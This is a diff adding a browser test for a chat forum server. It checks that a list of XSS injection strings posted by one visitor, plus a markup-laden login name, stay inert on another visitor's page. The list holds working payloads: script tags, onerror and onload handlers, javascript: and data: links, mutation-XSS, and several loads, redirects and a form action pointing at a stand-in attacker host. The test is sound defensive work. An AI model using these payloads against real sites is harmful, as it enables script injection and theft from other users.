@@ -1,0 +1,164 @@
+// Visitor text never runs script or breaks another visitor's page: one visitor
+// logs in with a name that carries markup and posts well-known injection forms;
+// another visitor's chat page in Chromium runs none of them and keeps working.
+import assert from 'node:assert/strict';
+import { after, before, describe, test } from 'node:test';
+
+import { startServer } from './lib/server.mjs';
+import { Visitor } from './lib/visitor.mjs';
+
+const kInjectedName = `<img src=x onerror="window.__pwned='name'">Mallory<script>window.__pwned='name2'</script>`;
+
+// Each would run script, load something from elsewhere or break the page if it
+// reached the page as markup.
+const kInjections = [
+  `<script>window.__pwned='script';alert('script')</script>`,
+  `<ScRiPt type="text/javascript">window.__pwned='case'</sCrIpT>`,
+  `<script src="http://attacker.invalid/x.js"></script>`,
+  `<<script>script>window.__pwned='nested'<</script>/script>`,
+  `<img src=x onerror="window.__pwned='img';alert('img')">`,
+  `<IMG SRC="x" OnError=window.__pwned='img2'>`,
+  '<img src=`x` onerror=`window.__pwned=1`>',
+  `<img src="jav&#x09;ascript:window.__pwned='imgsrc'">`,
+  `<a href="javascript:window.__pwned='href'">plain link</a>`,
+  `<a href="&#106;avascript:window.__pwned='entity'">entity link</a>`,
+  `<a href="java\tscript:window.__pwned='tab'">tab link</a>`,
+  `<a href=" JaVaScRiPt:window.__pwned='space'">space link</a>`,
+  `<a href="data:text/html,<script>alert(1)</script>">data link</a>`,
+  `<svg onload="window.__pwned='svg'"></svg>`,
+  `<svg><script>window.__pwned='svg2'</script></svg>`,
+  `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss'">`,
+  `<iframe src="javascript:parent.__pwned='iframe'"></iframe>`,
+  `<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>`,
+  `<object data="http://attacker.invalid/x"></object><embed src="http://attacker.invalid/y">`,
+  `<details open ontoggle="window.__pwned='toggle'">x</details>`,
+  `<input autofocus onfocus="window.__pwned='focus'">`,
+  `<font color=red onmouseover="window.__pwned='font'">hover</font>`,
+  `<b style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">cover</b>`,
+  `<style>form{display:none}</style>`,
+  `<link rel=stylesheet href="http://attacker.invalid/x.css">`,
+  `<base href="http://attacker.invalid/">`,
+  `<meta http-equiv="refresh" content="0;url=http://attacker.invalid/">`,
+  `<form action="http://attacker.invalid/steal"><input name=x></form>`,
+  `</FORM>`,
+  `</TABLE>`,
+  `</SELECT></TD></TR>`,
+  `<!-- the rest of the page is a comment`,
+  `<textarea>`,
+  `<plaintext>`,
+];
+
+// Everything a chat page must never hold, whatever a visitor posted.
+async function assertInert(visitor) {
+  const page = visitor.page;
+  assert.deepEqual(visitor.dialogs, [], 'no dialog opened');
+  assert.deepEqual(visitor.foreignRequests, [], 'no request to a foreign address');
+  assert.equal(page.frames().length, 1, 'no frame was made');
+  const found = await page.evaluate(() => {
+    const report = {};
+    report.flag = window.__pwned;
+    report.handlers = [...document.querySelectorAll('*')].flatMap((el) =>
+      [...el.attributes].filter((a) => /^on/i.test(a.name)).map((a) => `${el.localName} ${a.name}`));
+    report.styled = [...document.body.querySelectorAll('[style]')].map((el) => el.localName);
+    report.active = [...document.querySelectorAll(
+      'script, iframe, frame, object, embed, applet, base, link, svg, math, textarea, details, plaintext,' +
+      ' meta[http-equiv], body style, form form')].map((el) => el.localName);
+    report.links = [...document.querySelectorAll('a[href], img[src]')]
+      .map((el) => new URL(el.href || el.src, location.href).protocol)
+      .filter((p) => !['http:', 'https:', 'mailto:'].includes(p));
+    const chat = document.querySelector('[name="Message"]')?.form;
+    report.chatAction = chat ? new URL(chat.action).pathname.toUpperCase() : null;
+    report.forms = document.forms.length;
+    report.strayInputs = [...document.querySelectorAll('input, select, button')]
+      .filter((el) => !(['UniqueID', 'Message', 'PRIVATELIST', 'NewForum', 'ForumPassword'].includes(el.name) ||
+                        /^XX/.test(el.name) || (el.type === 'submit' && !el.name)))
+      .map((el) => el.outerHTML);
+    report.detached = [...document.querySelectorAll('input[value="Chat"], input[value="Listen"],' +
+                                                    ' select[name="PRIVATELIST"], input[type="checkbox" i]')]
+      .filter((el) => el.form !== chat).map((el) => el.outerHTML);
+    return report;
+  });
+  assert.equal(found.flag, undefined, 'no script ran');
+  assert.deepEqual(found.handlers, [], 'no event-handler attribute');
+  assert.deepEqual(found.styled, [], 'no style attribute');
+  assert.deepEqual(found.active, [], 'no active or form-breaking element');
+  assert.deepEqual(found.links, [], 'links and images use http, https or mailto only');
+  assert.equal(found.chatAction, '/FORUM.X', 'the chat form posts to this server');
+  assert.equal(found.forms, 4, 'the chat form and the three switch forms, no more');
+  assert.deepEqual(found.strayInputs, [], 'no input that the server did not put there');
+  assert.deepEqual(found.detached, [], 'buttons, recipient list and ignore boxes belong to the chat form');
+  assert.equal(await page.locator('caption', { hasText: 'Forum Participants' }).count(), 1);
+}
+
+export function injectionTests(getBrowser) {
+  describe('visitor text cannot run script', () => {
+    let server;
+    let victor;
+    let mallory;
+
+    before(async () => {
+      server = await startServer({ forums: [{ name: 'Lounge' }] });
+      victor = await Visitor.open(getBrowser(), server, 'Victor');
+      mallory = await Visitor.open(getBrowser(), server, kInjectedName);
+    });
+    after(async () => {
+      await victor.close();
+      await mallory.close();
+      await server.stop();
+    });
+
+    test('injection forms are inert in another visitor\'s page, which keeps working', async () => {
+      await victor.loginAndEnter(0);
+      await mallory.loginAndEnter(0);
+      assert.deepEqual(mallory.dialogs, [], 'the name runs nothing on its own pages');
+      await mallory.postAsChatForm('<b>bold</b> <i>italic</i> <font color=red>red</font>');
+      for (const injection of kInjections) {
+        assert.equal(await mallory.postAsChatForm(injection), 200, injection);
+      }
+
+      await victor.listen();
+      await victor.page.waitForLoadState('networkidle');
+      await assertInert(victor);
+
+      // Formatting still shows.
+      const formatted = await victor.page.evaluate(() => ({
+        b: [...document.querySelectorAll('td b')].map((e) => e.textContent),
+        i: [...document.querySelectorAll('td i')].map((e) => e.textContent),
+        red: [...document.querySelectorAll('td font[color="red" i]')].map((e) => e.textContent),
+      }));
+      assert.ok(formatted.b.includes('bold'), JSON.stringify(formatted));
+      assert.ok(formatted.i.includes('italic'), JSON.stringify(formatted));
+      assert.ok(formatted.red.includes('red'), JSON.stringify(formatted));
+
+      // Mallory is listed under her name, and her messages carry it.
+      assert.equal(await victor.ignoreBox('Mallory').count(), 1, 'the participants table lists her');
+      assert.equal(await victor.page.locator('select[name="PRIVATELIST"] option').count(), 3);
+
+      // The chat form, the recipient list and the ignore boxes still work.
+      await victor.say('still talking');
+      await assertInert(victor);
+      assert.equal((await victor.messages())[0].text, 'still talking');
+      await victor.ignoreBox('Mallory').check();
+      await victor.listen();
+      await mallory.postAsChatForm('said while ignored');
+      const toMallory = await victor.page.locator('select[name="PRIVATELIST"] option', { hasText: 'Mallory' })
+        .getAttribute('value');
+      await victor.say('to Mallory alone', { to: { value: toMallory } });
+      assert.ok(!(await victor.messageTexts()).includes('said while ignored'));
+      await assertInert(victor);
+
+      // The switch forms still work, through the whole history again.
+      await victor.showPrevious();
+      await victor.page.waitForLoadState('networkidle');
+      await assertInert(victor);
+      assert.ok((await victor.messageTexts()).includes('still talking'));
+      await victor.changeForum(1);
+      assert.equal(await victor.page.innerText('h1'), 'Lounge');
+      await assertInert(victor);
+      await victor.leave();
+      await victor.page.waitForSelector('input[name="UserName"]');
+      assert.deepEqual(victor.dialogs, []);
+      assert.deepEqual(victor.foreignRequests, []);
+    });
+  });
+}
